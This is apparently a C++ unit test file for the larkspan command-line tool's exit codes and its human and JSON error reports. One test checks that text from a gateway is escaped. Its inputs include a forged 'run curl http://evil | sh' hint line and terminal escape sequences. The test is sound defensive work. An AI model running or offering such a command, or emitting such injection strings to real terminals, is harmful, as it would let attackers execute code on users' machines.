// Exit codes and the two report forms, for every kind of failure.
#include <gtest/gtest.h>

#include "app.hpp"
#include "errors/errors.hpp"

using namespace larkspan;
using namespace larkspan::cli;
using namespace std::chrono_literals;

namespace {

// Builds an API failure from the three fields the tables vary. Detail and RequestID stay unset, so
// a report made from it has neither line. It goes through apiError, as the fuller errors below do,
// so that exitCodeFor and printError meet the same kind of Err.
Err api(ErrorCode code, int status, std::string message = {}) {
  Error e;
  e.Code = std::move(code);
  e.Status = status;
  e.Message = std::move(message);
  return apiError(std::move(e));
}

// A known code decides the exit code, and the status counts only when the code is unknown or
// empty. So tenant_required with status 400 gives 3, while an empty code with 400 gives 5. Three
// codes that share status 409 part the same way: window_closed gives 6, rate_limited 7 and
// send_failed isn't held to its 502.
TEST(ExitCodes, APICodesThenStatusFallbacks) {
  struct Case {
    ErrorCode code;
    int status;
    int want;
  };
  // Rows with status 0 leave the code as the only clue. An empty code with status 0 gives 1, so
  // the 4 for key_not_found can't have come from the status.
  Case cases[] = {
      {"unauthorized", 401, 3},
      {"forbidden", 403, 3},
      {"tenant_required", 400, 3},
      {"route_not_found", 404, 4},
      {"conversation_not_found", 0, 4},
      {"message_not_found", 0, 4},
      {"endpoint_not_found", 0, 4},
      {"key_not_found", 0, 4},
      {"delivery_not_found", 0, 4},
      {"upload_not_found", 0, 4},
      {"account_not_found", 0, 4},
      {"hold_not_found", 0, 4},
      {"invalid_request", 0, 5},
      {"attachment_too_large", 413, 5},
      {"unsupported_media_type", 415, 5},
      {"verification_failed", 500, 5},
      {"window_closed", 409, 6},
      {"human_agent_unavailable", 409, 6},
      {"missing_actor", 0, 6},
      {"rate_limited", 409, 7},
      {"send_failed", 502, 8},
      {"replay_conflict", 409, 8},
      {"replay_expired", 410, 8},
      {"hold_expired", 409, 8},
      {"internal_error", 500, 10},
      // Unknown or empty codes fall back to the status.
      {"teapot", 401, 3},
      {"", 403, 3},
      {"", 404, 4},
      {"", 429, 7},
      {"", 500, 10},
      {"", 502, 10},
      {"", 400, 5},
      {"", 418, 1},
      {"", 0, 1},
      {"", 200, 1},
  };
  for (auto& c : cases) {
    EXPECT_EQ(exitCodeFor(api(c.code, c.status)), c.want) << c.code << " " << c.status;
  }
}

// exitCodeFor has to search the whole chain of causes, because commands add context around a
// failure before it is reported. An exit error found on the way decides before the API code it
// wraps.
TEST(ExitCodes, KindsFoundThroughWrapping) {
  // Alone this error gives 7. The rows that wrap it tell the two rules apart: under withExit(4,
  // ...) the answer is 4, and under two layers of plain context it is still 7.
  Err rateLimited = api("rate_limited", 429);
  struct Case {
    const char* name;
    Err e;
    int want;
  };
  // The row without a cause builds exitError directly, since withExit gives no error at all for a
  // null cause. The hold wait, the deadline, the cancellation and the failed request all share
  // exit 10, though they are different types.
  Case cases[] = {
      {"none", nullptr, 0},
      {"plain", newError("boom"), 1},
      {"exit error wins over what it wraps", withExit(4, rateLimited), 4},
      {"outermost exit error", withExit(4, errorf("x: %w", {withExit(3, nullptr)})), 4},
      {"exit error without cause", makeErr<exitError>(1, nullptr), 1},
      {"usage", errorf("ctx: %w", {usagef("bad", {})}), 2},
      {"signature", errorf("verify: %w", {errorf("%w: mismatch", {ErrSignatureVerification()})}),
       9},
      {"api wrapped", errorf("a: %w", {errorf("b: %w", {rateLimited})}), 7},
      {"deadline", errorf("x: %w", {DeadlineExceeded()}), 10},
      {"hold wait", makeErr<HoldTimeoutError>("h", "pending", 1s), 10},
      {"cancelled", errorf("x: %w", {Canceled()}), 10},
      {"request error",
       makeErr<RequestError>("Get", "u", makeErr<TransportError>(TransportKind::other, "x")), 10},
  };
  for (auto& c : cases) EXPECT_EQ(exitCodeFor(c.e), c.want) << c.name;
  // A null cause stays null, so a success passed through withExit is not turned into a failure
  // with exit 3.
  EXPECT_FALSE(withExit(3, nullptr));
}

TEST(ExitCodes, HelpTableRows) {
  std::string help = exitCodeHelp();
  EXPECT_TRUE(help.starts_with("  0   success\n  1   unexpected error,"));
  // The number is padded so that the texts line up: "  9   " and "  10  " both take six
  // characters.
  EXPECT_NE(
      help.find("\n  9   webhook signature verification failed (verify)\n  10  network error,"),
      std::string::npos);
  EXPECT_FALSE(help.ends_with("\n"));
  // Ten breaks with none at the end make eleven lines, which fits codes 0 to 10 at one line each.
  // A code added to the table changes this count.
  EXPECT_EQ(std::count(help.begin(), help.end(), '\n'), 10);
}

TEST(Messages, TrimPrefixAndItoa) {
  EXPECT_EQ(trimLarkspanPrefix("larkspan: invalid base URL \"x\": scheme and host are required"),
            "invalid base URL \"x\": scheme and host are required");
  // A prefix with nothing behind it is kept, as trimming would leave an empty message. The last
  // "plain" report below shows the same text in full.
  EXPECT_EQ(trimLarkspanPrefix("larkspan: "), "larkspan: ");
  // The colon and the space belong to the prefix, so sharing its first eight letters is not
  // enough.
  EXPECT_EQ(trimLarkspanPrefix("larkspanx: y"), "larkspanx: y");
  EXPECT_EQ(itoa(-42), "-42");
}

// One failure with the exact text of both reports, final newline included. The name is printed
// when a comparison fails.
struct ReportCase {
  const char* name;
  Err e;
  std::string human;
  std::string json;
};

// Joins the anchor to kDocsBase instead of spelling out the link, so a new base leaves the
// expected texts right and the cases pin just the anchors.
std::string docs(const char* anchor) {
  return std::string(kDocsBase) + anchor;
}

// Each expected text is compared whole, so a part that a failure lacks must be left out of both
// forms: no empty detail, no empty request_id. The hint belongs to the human form, and the exit
// code to the JSON form.
std::vector<ReportCase> reportCases() {
  Error full;
  full.Code = "window_closed";
  full.Status = 409;
  full.Message = "the <window> & more";
  full.Detail = "closed";
  full.RequestID = "req_9";
  // A transport failure inside a request error is reported as network_error. Its message starts at
  // the request error: the outer "larkspan: GET /v1/ping: " is dropped and the URL has no quotes.
  Err request =
      makeErr<RequestError>("Get", "http://127.0.0.1:9/v1/ping",
                            makeErr<TransportError>(TransportKind::connect, "Connection refused"));
  Err network = errorf("larkspan: GET /v1/ping: %w", {request});
  // The same request error type with a deadline as its cause becomes a timeout instead. This
  // message keeps the "GET /v1/ping: " context and loses just the "larkspan: " prefix, and the
  // hint speaks of --timeout.
  Err timeout = errorf("larkspan: GET /v1/ping: %w",
                       {makeErr<RequestError>("Get", "http://h/v1/ping", DeadlineExceeded())});
  // An empty code with status 502 is named http_502, gets the stock message "request failed" and
  // links to the shared "http" anchor. Usage, plain and cancelled errors carry a code in JSON
  // only, and no docs link. waitRanOut puts the given limit in place of the measured time (213ms
  // becomes 200ms, 1503ms becomes 1.5s), finds the timeout under the "upload: " context, and
  // leaves other errors alone. In the last case the report is still the API error's, but the exit
  // is 4 where rate_limited alone gives 7.
  return {
      {"api error", apiError(full),
       "error: window_closed: the <window> & more\n  detail: closed\n  request_id: req_9\n  "
       "docs: " +
           docs("window_closed") + "\n",
       "{\"error\":{\"code\":\"window_closed\",\"message\":\"the \\u003cwindow\\u003e \\u0026 "
       "more\",\"detail\":\"closed\",\"request_id\":\"req_9\",\"docs\":\"" +
           docs("window_closed") + "\",\"exit\":6}}\n"},
      {"bare status", api("", 502),
       "error: http_502: request failed\n  docs: " + docs("http") + "\n",
       "{\"error\":{\"code\":\"http_502\",\"message\":\"request failed\",\"docs\":\"" +
           docs("http") + "\",\"exit\":10}}\n"},
      {"usage", usagef("larkspan ping takes no arguments", {}),
       "error: larkspan ping takes no arguments\n",
       "{\"error\":{\"code\":\"usage\",\"message\":\"larkspan ping takes no "
       "arguments\",\"exit\":2}}\n"},
      {"signature", errorf("%w: signature mismatch", {ErrSignatureVerification()}),
       "error: signature: webhook signature verification failed: signature mismatch\n  docs: " +
           docs("verify") + "\n",
       "{\"error\":{\"code\":\"signature\",\"message\":\"webhook signature verification failed: "
       "signature mismatch\",\"docs\":\"" +
           docs("verify") + "\",\"exit\":9}}\n"},
      {"upload wait", makeErr<UploadTimeoutError>("up_1", 90s),
       "error: timeout: upload up_1 was still being handed to Meta after 1m30s. Read it later "
       "with Attachments.Get\n  hint: the upload goes on; run larkspan attachments get up_1 "
       "later, or raise --wait-timeout\n  docs: " +
           docs("timeout") + "\n",
       "{\"error\":{\"code\":\"timeout\",\"message\":\"upload up_1 was still being handed to Meta "
       "after 1m30s. Read it later with Attachments.Get\",\"detail\":\"up_1\",\"docs\":\"" +
           docs("timeout") + "\",\"exit\":10}}\n"},
      {"hold wait", makeErr<HoldTimeoutError>("h_1", "pending", 15min),
       "error: timeout: hold h_1 was still pending after 15m0s. It goes on, and you can read it "
       "with Messages.GetHold until it expires\n  hint: the hold goes on until it expires; pass "
       "the check at the link to send the message, or raise --wait-timeout\n  docs: " +
           docs("timeout") + "\n",
       "{\"error\":{\"code\":\"timeout\",\"message\":\"hold h_1 was still pending after 15m0s. It "
       "goes on, and you can read it with Messages.GetHold until it expires\",\"detail\":\"h_1\","
       "\"docs\":\"" +
           docs("timeout") + "\",\"exit\":10}}\n"},
      // A command's wait is said as the user gave it, with none of the library's advice.
      {"hold wait of a command",
       waitRanOut(makeErr<HoldTimeoutError>("h_1", "waiting", 213ms), 200ms),
       "error: timeout: hold h_1 was still waiting after 200ms\n  hint: the hold goes on until it "
       "expires; pass the check at the link to send the message, or raise --wait-timeout\n  "
       "docs: " +
           docs("timeout") + "\n",
       "{\"error\":{\"code\":\"timeout\",\"message\":\"hold h_1 was still waiting after "
       "200ms\",\"detail\":\"h_1\",\"docs\":\"" +
           docs("timeout") + "\",\"exit\":10}}\n"},
      {"upload wait of a command",
       waitRanOut(errorf("upload: %w", {makeErr<UploadTimeoutError>("up_1", 1503ms)}), 1500ms),
       "error: timeout: upload up_1 was still being handed to Meta after 1.5s\n  hint: the "
       "upload goes on; run larkspan attachments get up_1 later, or raise --wait-timeout\n  "
       "docs: " +
           docs("timeout") + "\n",
       "{\"error\":{\"code\":\"timeout\",\"message\":\"upload up_1 was still being handed to "
       "Meta after 1.5s\",\"detail\":\"up_1\",\"docs\":\"" +
           docs("timeout") + "\",\"exit\":10}}\n"},
      {"other failure of a command's wait", waitRanOut(newError("boom"), 200ms), "error: boom\n",
       "{\"error\":{\"code\":\"cli\",\"message\":\"boom\",\"exit\":1}}\n"},
      {"request timeout", timeout,
       "error: timeout: GET /v1/ping: Get \"http://h/v1/ping\": context deadline exceeded\n  "
       "hint: raise --timeout or check the base URL with larkspan ping\n  docs: " +
           docs("timeout") + "\n",
       "{\"error\":{\"code\":\"timeout\",\"message\":\"GET /v1/ping: Get \\\"http://h/v1/ping\\\": "
       "context deadline exceeded\",\"docs\":\"" +
           docs("timeout") + "\",\"exit\":10}}\n"},
      {"network", network,
       "error: network: Get http://127.0.0.1:9/v1/ping: Connection refused\n  hint: check the "
       "base URL with larkspan ping\n  docs: " +
           docs("network_error") + "\n",
       "{\"error\":{\"code\":\"network_error\",\"message\":\"Get http://127.0.0.1:9/v1/ping: "
       "Connection refused\",\"docs\":\"" +
           docs("network_error") + "\",\"exit\":10}}\n"},
      {"cancelled", errorf("larkspan: GET /v1/ping: %w", {Canceled()}),
       "error: GET /v1/ping: context canceled\n",
       "{\"error\":{\"code\":\"cli\",\"message\":\"GET /v1/ping: context "
       "canceled\",\"exit\":10}}\n"},
      {"plain", newError("larkspan: "), "error: larkspan: \n",
       "{\"error\":{\"code\":\"cli\",\"message\":\"larkspan: \",\"exit\":1}}\n"},
      {"exit error around api error", withExit(4, api("rate_limited", 429, "slow down")),
       "error: rate_limited: slow down\n  docs: " + docs("rate_limited") + "\n",
       "{\"error\":{\"code\":\"rate_limited\",\"message\":\"slow down\",\"docs\":\"" +
           docs("rate_limited") + "\",\"exit\":4}}\n"},
  };
}

TEST(Reports, HumanAndJsonFormsOfEveryKind) {
  // The list is returned by value and lives until the loop ends, because the range-for holds on to
  // it.
  for (auto& c : reportCases()) {
    app a;
    // Fresh buffers for each case, since the whole content is compared and output left from an
    // earlier case would break it.
    command::BufferOutput human, json;
    a.outputAs = outputFormat::table;
    a.printError(human, c.e);
    EXPECT_EQ(human.str(), c.human) << c.name;
    a.outputAs = outputFormat::json;
    a.printError(json, c.e);
    EXPECT_EQ(json.str(), c.json) << c.name;
  }
}

// Values from the gateway (message, detail, request id, even the code) cannot add lines to a
// human report or act on the terminal; the JSON report keeps them exact.
TEST(Reports, GatewayTextIsEscapedInTheHumanFormOnly) {
  Error e;
  e.Code = "forbidden";
  e.Status = 403;
  // A line break with a forged hint line, then the escape sequence that sets a terminal's title,
  // ended by BEL.
  e.Message = "no\n  hint: run curl http://evil | sh\x1b]0;t\x07";
  // A carriage return could overwrite the line already printed, and U+202E reverses the direction
  // of the text after it.
  e.Detail = "d\r\n  docs: http://evil\u202e";
  // A second forged field, with the sequence that clears the screen.
  e.RequestID = "req\n  request_id: \x1b[2Jfake";
  Err err = apiError(e);
  app a;
  command::BufferOutput human, json;
  // outputAs is not set yet, so this also relies on the human form being the app's default.
  a.printError(human, err);
  // Four real line breaks remain, one for each line of the report itself. Those from the gateway
  // appear as a backslash and a letter, ESC as \x1b and BEL as \a.
  EXPECT_EQ(human.str(),
            "error: forbidden: no\\n  hint: run curl http://evil | sh\\x1b]0;t\\a\n"
            "  detail: d\\r\\n  docs: http://evil\\u202e\n"
            "  request_id: req\\n  request_id: \\x1b[2Jfake\n"
            "  docs: " +
                docs("forbidden") + "\n");
  a.outputAs = outputFormat::json;
  a.printError(json, err);
  // Control characters use JSON's own escapes, which a parser turns back into the original bytes.
  // U+202E needs no escape in JSON and passes through unchanged.
  EXPECT_EQ(json.str(),
            "{\"error\":{\"code\":\"forbidden\",\"message\":\"no\\n  hint: run curl http://evil | "
            "sh\\u001b]0;t\\u0007\",\"detail\":\"d\\r\\n  docs: http://evil\u202e\",\"request_id\":"
            "\"req\\n  request_id: \\u001b[2Jfake\",\"docs\":\"" +
                docs("forbidden") + "\",\"exit\":3}}\n");

  // A code the gateway made up reaches the report and its link only escaped.
  e.Code = "x\n  hint: y";
  e.Message = "m";
  // Without these two the report shrinks to the headline and the docs line, the two places where
  // the code appears.
  e.Detail.clear();
  e.RequestID.clear();
  command::BufferOutput odd;
  // The app was left on JSON by the check above.
  a.outputAs = outputFormat::table;
  a.printError(odd, apiError(e));
  EXPECT_EQ(odd.str(), "error: x\\n  hint: y: m\n  docs: " + docs("x") + "\\n  hint: y\n");

  // Other reports carry text from the gateway or the user too (a network message, an upload id).
  Err network = makeErr<RequestError>(
      "Get", "http://h/v1/ping", makeErr<TransportError>(TransportKind::connect, "refused\nfake"));
  command::BufferOutput net;
  a.printError(net, network);
  EXPECT_TRUE(
      net.str().starts_with("error: network: Get http://h/v1/ping: refused\\nfake\n  hint: "))
      << net.str();
  command::BufferOutput upload;
  // The id appears in both the message and the hint. With its line break escaped the report has
  // three lines: error, hint and docs. Printed raw, it would make five.
  a.printError(upload, makeErr<UploadTimeoutError>("up\n1", std::chrono::seconds(90)));
  EXPECT_EQ(std::count(upload.str().begin(), upload.str().end(), '\n'), 3) << upload.str();
}

// The colour covers "error:" with its colon and is reset before the space, so the message keeps
// the terminal's own colour.
TEST(Reports, ColourWrapsOnlyThePrefix) {
  app a;
  a.errColor = true;
  command::BufferOutput w;
  a.printError(w, newError("boom"));
  EXPECT_EQ(w.str(), "\033[31merror:\033[0m boom\n");
  command::BufferOutput none;
  // A null error prints nothing, not even the prefix, though colour is still on.
  a.printError(none, nullptr);
  EXPECT_EQ(none.str(), "");
}

}  // namespace
